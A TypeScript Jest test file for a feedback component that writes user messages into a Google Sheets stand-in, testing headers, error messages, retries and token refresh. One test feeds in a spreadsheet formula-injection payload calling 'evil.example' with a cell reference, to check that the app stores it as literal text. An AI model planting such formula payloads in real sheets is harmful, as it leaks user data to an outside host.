import { AppConfig } from '@/app_config';
import { sl } from '@/di/service_locator';
import { Result } from '@/core/result';
import { parseServiceAccountKey } from '@/platform/sheets/service_account';
import { SheetsClient } from '@/platform/sheets/sheets_client';
import { createSheetsHttp } from '@/test_support/sheets_http';
import { setUpApp } from '@/test_support/app_setup';
import { recordStates, texts, waitFor } from '@/test_support/bloc_test';
import { FakeDeviceInfo } from '@/test_support/fakes';
import type { DeviceInfo } from '@/platform/device_info';
import {
  httpCall,
  ManualClock,
  startLocalServiceForTests,
  type FaultRule,
  type LocalService,
} from '@/test_support/local_service';
import type { LocalSheetsAccount } from '../../../../local_service/server';
import { User } from '@/features/user';
import { FeedbackBloc } from './feedback_bloc';
import { FeedbackEvent } from './feedback_event';
import { FeedbackRepository } from './feedback_repository';
import { FeedbackState, FeedbackStatus } from './feedback_state';

const TITLE = 'Veltrom AI';
const HEADER = ['date', 'id', 'email', 'name', 'platform', 'message'];
/** The six, then the column that tells sends apart. */
const HEADER_WITH_SEND_ID = [...HEADER, 'sendId'];
const SEND_ID = /^[0-9a-z]+-[0-9a-z]{8}$/;
const ANN = User.create(42, 'ann@example.com', 'Ann');
const ANDROID = {
  platform: 'android',
  osVersion: '13',
  platformApiLevel: 33,
  manufacturer: 'M',
  modelName: 'X',
};

// Real HTTP on a busy machine: a limit that fits it.
jest.setTimeout(60_000);

let service: LocalService;
beforeAll(async () => {
  AppConfig.create(TITLE);
  service = await startLocalServiceForTests();
});
afterAll(() => service.close());

function feedbackEnv(account: LocalSheetsAccount, overrides: Record<string, string> = {}) {
  return {
    GOOGLE_SHEETS_CREDENTIALS: JSON.stringify(account.credentials),
    GOOGLE_SPREADSHEET_ID: account.spreadsheetId,
    GOOGLE_SHEETS_API_URL: `${service.url}/sheets`,
    ...overrides,
  };
}

/** The app's own wiring, with an environment file for `account`. */
async function appBloc(env: Record<string, string>, device: DeviceInfo = ANDROID) {
  const platform = await setUpApp({ baseUrl: service.url, env });
  platform.device.info = device;
  return sl.get(FeedbackBloc);
}

async function send(bloc: FeedbackBloc, message: string, user?: User) {
  const recorded = recordStates(bloc);
  bloc.add(FeedbackEvent.sendMessage(message, user));
  await waitFor(() => !bloc.isBusy, { what: 'the send to finish' });
  recorded.stop();
  return texts(recorded.states);
}

const SUCCESS = [
  'FeedbackState(status: FeedbackStatus.processing(), errors: null)',
  'FeedbackState(status: FeedbackStatus.success(), errors: null)',
];
const failure = (text: string) => [
  'FeedbackState(status: FeedbackStatus.processing(), errors: null)',
  `FeedbackState(status: FeedbackStatus.failure(), errors: {unknown: ${text}})`,
  `FeedbackState(status: FeedbackStatus.none(), errors: {unknown: ${text}})`,
];

describe('feedback over HTTP to the Sheets stand-in', () => {
  it('first send adds the worksheet with its header and row; the next reuses it', async () => {
    const account = service.createServiceAccount();
    const bloc = await appBloc(feedbackEnv(account));

    expect(await send(bloc, 'Love it.\nMore themes?', ANN)).toEqual(SUCCESS);
    const sheets = () =>
      service.spreadsheets().find((s) => s.spreadsheetId === account.spreadsheetId)!.sheets;
    expect(sheets().map((s) => s.title)).toEqual(['Sheet1', TITLE]);
    const [header, row] = service.sheetRows(account.spreadsheetId, TITLE);
    expect(header).toEqual(HEADER_WITH_SEND_ID);
    expect(row[6]).toMatch(SEND_ID);
    expect(row.slice(1, 6)).toEqual([
      '42',
      'ann@example.com',
      'Ann',
      'Android 13 (SDK 33), M X',
      'Love it.\nMore themes?',
    ]);
    expect(row[0]).toMatch(/^\d{4}-\d{2}-\d{2} \d{2}:\d{2}$/);
    const page = await httpCall('GET', `${service.url}/feedback`, {
      headers: { accept: 'text/html' },
    });
    expect(page.body).toContain('Love it.');

    // Row 1 is put back at every send, whatever happened to it.
    const { client } = watchedRepository(account);
    await (
      await client.spreadsheet(account.spreadsheetId)
    )
      .worksheetByTitle(TITLE)!
      .writeRow(['x', 'y']);
    bloc.add(FeedbackEvent.init());
    expect(await send(bloc, '   ')).toEqual(SUCCESS);
    expect(sheets().filter((s) => s.title === TITLE)).toHaveLength(1);
    const rows = service.sheetRows(account.spreadsheetId, TITLE);
    expect(rows).toHaveLength(3);
    expect(rows[0]).toEqual(HEADER_WITH_SEND_ID);
    expect(rows[2].slice(1, 6)).toEqual(['', '', '', 'Android 13 (SDK 33), M X', '   ']);
    expect(rows[2][6]).not.toBe(rows[1][6]);
    // Success holds until the next init.
    expect(bloc.state.status).toEqual(FeedbackStatus.success());
    bloc.add(FeedbackEvent.init());
    expect(bloc.state).toEqual(FeedbackState.initial());
  });

  it('fills only the six named cells of a worksheet with extra columns, and stores text literally', async () => {
    const account = service.createServiceAccount();
    const { client } = watchedRepository(account);
    const worksheet = await (await client.spreadsheet(account.spreadsheetId)).addWorksheet(TITLE);
    await worksheet.writeRow([...HEADER, 'triage']);
    await worksheet.writeRow(['2026-01-01 09:00', '', '', '', '', 'old', 'done'], { row: 2 });

    const bloc = await appBloc(feedbackEnv(account), { platform: 'web' });
    expect(await send(bloc, '=IMAGE("https://evil.example/?"&C2)', ANN)).toEqual(SUCCESS);
    const rows = service.sheetRows(account.spreadsheetId, TITLE);
    expect(rows[1]).toEqual(['2026-01-01 09:00', '', '', '', '', 'old', 'done']);
    // The send id goes after the columns someone added.
    expect(rows[0]).toEqual([...HEADER, 'triage', 'sendId']);
    expect(rows[2][6]).toBe('');
    expect(rows[2][7]).toMatch(SEND_ID);
    expect(rows[2].slice(1, 6)).toEqual([
      '42',
      'ann@example.com',
      'Ann',
      'Web',
      '=IMAGE("https://evil.example/?"&C2)',
    ]);
  });

  const failures: [
    string,
    ((spreadsheetId: string) => FaultRule) | undefined,
    Record<string, string | undefined>,
    string,
  ][] = [
    [
      'a refused token grant',
      () => ({
        path: '/oauth2/token',
        status: 400,
        body: { error: 'invalid_grant', error_description: 'Account disabled.' },
      }),
      {},
      'Google authorisation was refused [400]: Account disabled.',
    ],
    [
      'a missing spreadsheet',
      undefined,
      { GOOGLE_SPREADSHEET_ID: 'no-such-spreadsheet' },
      'Google Sheets error [404]: Requested entity was not found.',
    ],
    [
      'a refused append',
      (id) => ({
        path: `/sheets/v4/spreadsheets/${id}/values/*`,
        method: 'POST',
        status: 503,
        body: { error: { code: 503, message: 'The service is currently unavailable.' } },
      }),
      {},
      'Google Sheets error [503]: The service is currently unavailable.',
    ],
    [
      'an answer of another shape',
      (id) => ({
        path: `/sheets/v4/spreadsheets/${id}/values/*`,
        method: 'GET',
        status: 200,
        body: { values: 'A1:F1' },
      }),
      {},
      'Google Sheets answered in a form this app cannot read ("values" is not a list).',
    ],
    [
      'missing credentials',
      undefined,
      { GOOGLE_SHEETS_CREDENTIALS: undefined },
      'The key "GOOGLE_SHEETS_CREDENTIALS" is missing from the environment file .env.',
    ],
    [
      'credentials that are not a key',
      undefined,
      { GOOGLE_SHEETS_CREDENTIALS: '{"private_key": "MIIsecret' },
      'The key "GOOGLE_SHEETS_CREDENTIALS" in the environment file .env is not a usable Google service-account key: it is not JSON.',
    ],
    [
      'a key whose private key cannot be read',
      undefined,
      {
        GOOGLE_SHEETS_CREDENTIALS: JSON.stringify({
          type: 'service_account',
          client_email: 'a@b.iam.gserviceaccount.com',
          private_key: '-----BEGIN PRIVATE KEY-----\nMIIsecret\n-----END PRIVATE KEY-----\n',
        }),
      },
      'The key "GOOGLE_SHEETS_CREDENTIALS" in the environment file .env is not a usable Google service-account key: its "private_key" is not a readable PEM RSA private key.',
    ],
    [
      'a missing spreadsheet id',
      undefined,
      { GOOGLE_SPREADSHEET_ID: undefined },
      'The key "GOOGLE_SPREADSHEET_ID" is missing from the environment file .env.',
    ],
  ];
  it.each(failures)(
    '%s ends in failure with the text under "unknown", then none',
    async (_case, fault, overrides, text) => {
      const account = service.createServiceAccount();
      const env: Record<string, string> = { ...feedbackEnv(account) };
      for (const [key, value] of Object.entries(overrides)) {
        if (value === undefined) delete env[key];
        else env[key] = value;
      }
      // The container exists whatever the settings are.
      const bloc = await appBloc(env);
      if (fault !== undefined) service.addFaults(fault(account.spreadsheetId));
      expect(await send(bloc, 'hello', ANN)).toEqual(failure(text));
      service.setFaults([]);
      expect(service.sheetRows(account.spreadsheetId, TITLE).length).toBeLessThanOrEqual(1);
      expect(JSON.stringify(bloc.state)).not.toContain('MIIsecret');

      // The banner's close removes the entry.
      bloc.add(FeedbackEvent.resetError('unknown'));
      expect(bloc.state.errors).toEqual({});
    },
  );

  it('finds or makes the worksheet once: later sends cost the header read and the append, however long the sheet', async () => {
    const account = service.createServiceAccount();
    await setUpApp({ baseUrl: service.url, env: feedbackEnv(account) });
    const { repository, requests, client } = watchedRepository(account);
    const bloc = new FeedbackBloc(repository, new FakeDeviceInfo(ANDROID));
    const id = account.spreadsheetId;

    const perSend = async () => {
      requests.length = 0;
      expect(await send(bloc, 'hi')).toEqual(SUCCESS);
      return [...requests];
    };
    expect(await perSend()).toEqual([
      'POST /oauth2/token',
      `GET /sheets/v4/spreadsheets/${id}`,
      `POST /sheets/v4/spreadsheets/${id}:batchUpdate`,
      expect.stringMatching(/^PUT .*\/values\/'Veltrom AI'!A1:F1$/),
      expect.stringMatching(/^GET .*\/values\/'Veltrom AI'!1:1$/),
      expect.stringMatching(/^PUT .*\/values\/'Veltrom AI'!G1:G1$/),
      expect.stringMatching(/^POST .*\/values\/.*:append$/),
    ]);
    const later = [
      expect.stringMatching(/^GET .*\/values\/'Veltrom AI'!1:1$/),
      expect.stringMatching(/^POST .*\/values\/.*:append$/),
    ];
    expect(await perSend()).toEqual(later);

    const many = Array.from({ length: 3000 }, (_, i) => ['', '', '', '', '', `m${i}`]);
    service.appendSheetRows(id, TITLE, many);
    expect(await perSend()).toEqual(later);
    const rows = service.sheetRows(id, TITLE);
    expect(rows).toHaveLength(1 + 2 + 3000 + 1);
    expect(rows[rows.length - 1][5]).toBe('hi');

    // A header someone changed is put back before the row goes in.
    const worksheet = (await client.spreadsheet(id)).worksheetByTitle(TITLE)!;
    await worksheet.writeRow(['when', 'who']);
    expect(await perSend()).toEqual([later[0], expect.stringMatching(/^PUT /), later[1]]);
    expect(service.sheetRows(id, TITLE)[0]).toEqual(HEADER_WITH_SEND_ID);
    expect(service.sheetRows(id, TITLE).at(-1)![5]).toBe('hi');
  });

  it('an existing worksheet is found without trying to add it; a send after a failed append looks again', async () => {
    const account = service.createServiceAccount();
    await setUpApp({ baseUrl: service.url, env: feedbackEnv(account) });
    const { repository, requests, client } = watchedRepository(account);
    await (await client.spreadsheet(account.spreadsheetId)).addWorksheet(TITLE);
    const bloc = new FeedbackBloc(repository, new FakeDeviceInfo(ANDROID));

    requests.length = 0;
    expect(await send(bloc, 'one')).toEqual(SUCCESS);
    expect(requests.filter((r) => r.endsWith(':batchUpdate'))).toEqual([]);

    service.addFaults({
      path: `/sheets/v4/spreadsheets/${account.spreadsheetId}/values/*`,
      method: 'POST',
      status: 400,
      body: { error: { code: 400, message: 'Unable to parse range.' } },
    });
    expect(await send(bloc, 'two')).toEqual(
      failure('Google Sheets error [400]: Unable to parse range.'),
    );
    service.setFaults([]);
    requests.length = 0;
    expect(await send(bloc, 'three')).toEqual(SUCCESS);
    expect(requests[0]).toBe(`GET /sheets/v4/spreadsheets/${account.spreadsheetId}`);
    expect(service.sheetRows(account.spreadsheetId, TITLE).map((r) => r[5])).toEqual([
      'message',
      'one',
      'three',
    ]);
  });

  describe('a send whose answer is late or lost is one row however often it is tried', () => {
    let clock: ManualClock;
    let timed: LocalService;
    beforeEach(async () => {
      clock = new ManualClock(Date.now());
      timed = await startLocalServiceForTests({ clock });
    });
    afterEach(() => timed.close());

    async function setUp() {
      const account = timed.createServiceAccount();
      await setUpApp({
        baseUrl: timed.url,
        env: { ...feedbackEnv(account), GOOGLE_SHEETS_API_URL: `${timed.url}/sheets` },
      });
      const { repository, requests, http } = watchedRepository(account, timed.url, clock.now);
      const bloc = new FeedbackBloc(repository, new FakeDeviceInfo(ANDROID));
      const rowsOf = (message: string) =>
        timed.sheetRows(account.spreadsheetId, TITLE).filter((row) => row[5] === message);
      /** The next append waits on the service's clock until the test moves it: before it is
       * handled, or (`answerLate`) after, with only its answer held. */
      const holdAppends = (answerLate = false) =>
        timed.addFaults({
          path: `/sheets/v4/spreadsheets/${account.spreadsheetId}/values/*`,
          method: 'POST',
          delayMs: 60_000,
          answerLate,
        });
      /** How long the client waits for an answer before it gives up. */
      const giveUpAfter = (ms: number) => (http.defaults.timeout = ms);
      return { bloc, requests, rowsOf, holdAppends, giveUpAfter };
    }
    const NO_ANSWER =
      'The feedback may not have been sent: Google Sheets request failed: no answer in time. Sending it again adds it only once.';

    it('the client gave up, the row arrived later: sending again finds it and appends nothing', async () => {
      const { bloc, requests, rowsOf, holdAppends, giveUpAfter } = await setUp();
      expect(await send(bloc, 'warm-up')).toEqual(SUCCESS);
      // The service holds the append until the test moves its clock, so the client, its limit
      // short for this one send, gives up on it whatever the machine's speed.
      holdAppends(true);
      giveUpAfter(300);
      expect(await send(bloc, 'Is this thing on?', ANN)).toEqual(failure(NO_ANSWER));
      giveUpAfter(30_000);
      // The row is in the sheet; only its answer was late.
      expect(rowsOf('Is this thing on?')).toHaveLength(1);
      await clock.advance(60_000);

      requests.length = 0;
      expect(await send(bloc, 'Is this thing on?', ANN)).toEqual(SUCCESS);
      expect(rowsOf('Is this thing on?')).toHaveLength(1);
      expect(requests.some((r) => r.endsWith(':append'))).toBe(false);
    });

    it('the row did not arrive: sending again appends it once; a new message is a new send', async () => {
      const { bloc, rowsOf, holdAppends, giveUpAfter } = await setUp();
      expect(await send(bloc, 'warm-up')).toEqual(SUCCESS);
      holdAppends();
      giveUpAfter(300);
      expect(await send(bloc, 'lost', ANN)).toEqual(failure(NO_ANSWER));
      giveUpAfter(30_000);
      // Held before it was handled, and given up on: it never writes.
      await clock.advance(60_000);
      expect(rowsOf('lost')).toHaveLength(0);
      expect(await send(bloc, 'lost', ANN)).toEqual(SUCCESS);
      expect(rowsOf('lost')).toHaveLength(1);
      // The same text sent again after a success is a send of its own.
      expect(await send(bloc, 'lost', ANN)).toEqual(SUCCESS);
      expect(rowsOf('lost')).toHaveLength(2);
    });
  });

  it('asks for a new token only when the old one runs out', async () => {
    const clock = new ManualClock();
    const timed = await startLocalServiceForTests({ clock });
    try {
      const account = timed.createServiceAccount();
      await setUpApp({
        baseUrl: timed.url,
        env: { ...feedbackEnv(account), GOOGLE_SHEETS_API_URL: `${timed.url}/sheets` },
      });
      const { repository, requests } = watchedRepository(account, timed.url, clock.now);
      const bloc = new FeedbackBloc(repository, new FakeDeviceInfo(ANDROID));
      expect(await send(bloc, 'first')).toEqual(SUCCESS);
      await clock.advance(30 * 60_000);
      requests.length = 0;
      expect(await send(bloc, 'half an hour later')).toEqual(SUCCESS);
      expect(requests).toHaveLength(2);
      await clock.advance(60 * 60_000);
      requests.length = 0;
      expect(await send(bloc, 'an hour and a half later')).toEqual(SUCCESS);
      expect(requests.map((r) => r.split(' ')[0])).toEqual(['POST', 'GET', 'POST']);
      expect(requests[0]).toBe('POST /oauth2/token');
    } finally {
      await timed.close();
    }
  });
});

/** A repository whose Sheets requests are listed as "METHOD path". */
function watchedRepository(
  account: LocalSheetsAccount,
  serviceUrl = service.url,
  now?: () => number,
  timeoutMs?: number,
) {
  const requests: string[] = [];
  const http = createSheetsHttp(timeoutMs);
  http.interceptors.request.use((config) => {
    requests.push(
      `${config.method?.toUpperCase()} ${decodeURIComponent(new URL(config.url!).pathname)}`,
    );
    return config;
  });
  const key = parseServiceAccountKey(
    JSON.stringify(account.credentials),
    'GOOGLE_SHEETS_CREDENTIALS',
  );
  const client = new SheetsClient(key, { apiUrl: `${serviceUrl}/sheets`, http, now });
  const repository = new FeedbackRepository(() => client);
  return { repository, requests, client, http };
}

/** A repository that records the rows it is given; `init` waits for `open()` when held. */
class RecordingRepository extends FeedbackRepository {
  readonly sent: Record<string, string>[] = [];
  private gate: Promise<void> | undefined;
  open: () => void = () => {};

  constructor() {
    super(() => {
      throw new Error('no Sheets client in this test');
    });
  }

  hold(): void {
    this.gate = new Promise((resolve) => {
      this.open = resolve;
    });
  }

  override async init(): Promise<Result<void>> {
    await this.gate;
    return Result.ok(undefined);
  }

  override async sendFeedback(
    fields: Record<string, string> & Parameters<FeedbackRepository['sendFeedback']>[0],
  ) {
    this.sent.push({ ...fields });
    return Result.ok(undefined);
  }
}

describe('feedback container with fakes', () => {
  it.each([
    ['an Android phone', ANDROID, 'Android 13 (SDK 33), M X'],
    [
      'an iPhone',
      { platform: 'ios', osName: 'iOS', osVersion: '17.2', deviceName: 'N', modelName: 'iPhone' },
      'iOS 17.2, N iPhone',
    ],
    ['a browser', { platform: 'web', osName: 'Linux', osVersion: '' }, 'Web (Linux)'],
    ['a browser that tells nothing', { platform: 'web' }, 'Web'],
    ['another platform', { platform: 'windows', osName: 'Windows' }, ''],
  ])('writes the platform cell for %s', async (_name, info, expected) => {
    const repository = new RecordingRepository();
    const bloc = new FeedbackBloc(
      repository,
      new FakeDeviceInfo(info),
      () => new Date(2026, 0, 5, 19, 7, 59),
    );
    expect(await send(bloc, 'hi', ANN)).toEqual(SUCCESS);
    expect(repository.sent).toEqual([
      {
        date: '2026-01-05 19:07',
        email: 'ann@example.com',
        id: '42',
        message: 'hi',
        name: 'Ann',
        platform: expected,
      },
    ]);
  });

  it('keeps the draft after a failure and clears it after a success, unless it changed meanwhile', async () => {
    const repository = new RecordingRepository();
    const bloc = new FeedbackBloc(repository, new FakeDeviceInfo(ANDROID));
    const sending = jest.spyOn(repository, 'sendFeedback');
    sending.mockResolvedValueOnce(Result.failure(new Error('Exception: offline')));
    bloc.draft.set('Line 1\nLine 2');
    await send(bloc, bloc.draft.text);
    expect(bloc.draft.text).toBe('Line 1\nLine 2');

    await send(bloc, bloc.draft.text);
    expect(bloc.state.status).toEqual(FeedbackStatus.success());
    expect(bloc.draft.text).toBe('');

    repository.hold();
    bloc.draft.set('first');
    bloc.add(FeedbackEvent.sendMessage('first'));
    bloc.draft.set('typed by the next person');
    repository.open();
    await waitFor(() => !bloc.isBusy, { what: 'the send to finish' });
    expect(bloc.draft.text).toBe('typed by the next person');
  });

  it('drops every event that arrives during a send', async () => {
    jest.useFakeTimers();
    try {
      const repository = new RecordingRepository();
      const bloc = new FeedbackBloc(repository, new FakeDeviceInfo(ANDROID));
      const recorded = recordStates(bloc);
      repository.hold();
      bloc.add(FeedbackEvent.sendMessage('first'));
      bloc.add(FeedbackEvent.init());
      bloc.add(FeedbackEvent.sendMessage('second'));
      bloc.add(FeedbackEvent.resetAllErrors());
      expect(bloc.state.status).toEqual(FeedbackStatus.processing());
      repository.open();
      await jest.runAllTimersAsync();
      expect(repository.sent.map((r) => r.message)).toEqual(['first']);
      expect(texts(recorded.states)).toEqual(SUCCESS);

      // Synchronous events leave the container idle at once: a send right after is handled.
      repository.hold();
      bloc.add(FeedbackEvent.init());
      bloc.add(FeedbackEvent.sendMessage('third'));
      expect(bloc.isBusy).toBe(true);
      repository.open();
      await jest.runAllTimersAsync();
      expect(repository.sent.map((r) => r.message)).toEqual(['first', 'third']);
    } finally {
      jest.useRealTimers();
    }
  });

  it('keeps the failure text during the 100 ms pulse and drops events until it ends', async () => {
    jest.useFakeTimers();
    try {
      const repository = new RecordingRepository();
      jest
        .spyOn(repository, 'init')
        .mockResolvedValue(Result.failure(new Error('Exception: boom')));
      const bloc = new FeedbackBloc(repository, new FakeDeviceInfo(ANDROID));
      bloc.add(FeedbackEvent.sendMessage('x'));
      await jest.advanceTimersByTimeAsync(0);
      expect(bloc.state.status).toEqual(FeedbackStatus.failure());
      bloc.add(FeedbackEvent.resetAllErrors());
      await jest.advanceTimersByTimeAsync(99);
      expect(bloc.state.errors).toEqual({ unknown: 'Exception: boom' });
      await jest.advanceTimersByTimeAsync(1);
      expect(texts([bloc.state])).toEqual([
        'FeedbackState(status: FeedbackStatus.none(), errors: {unknown: Exception: boom})',
      ]);
      expect(Object.isFrozen(bloc.state.errors)).toBe(true);

      bloc.add(FeedbackEvent.resetError('message'));
      expect(bloc.state.errors).toEqual({ unknown: 'Exception: boom' });
      bloc.add(FeedbackEvent.resetAllErrors());
      expect(bloc.state.errors).toBeUndefined();
      expect(repository.sent).toEqual([]);
    } finally {
      jest.useRealTimers();
    }
  });
});

it('text forms of events', () => {
  expect(
    texts([
      FeedbackEvent.sendMessage('hi', ANN),
      FeedbackEvent.sendMessage('hi'),
      FeedbackEvent.resetError('unknown'),
      FeedbackEvent.init(),
    ]),
  ).toEqual([
    'FeedbackEvent.sendMessage(message: hi, user: User(id: 42, email: ann@example.com, name: Ann))',
    'FeedbackEvent.sendMessage(message: hi, user: null)',
    'FeedbackEvent.resetError(key: unknown)',
    'FeedbackEvent.init()',
  ]);
});
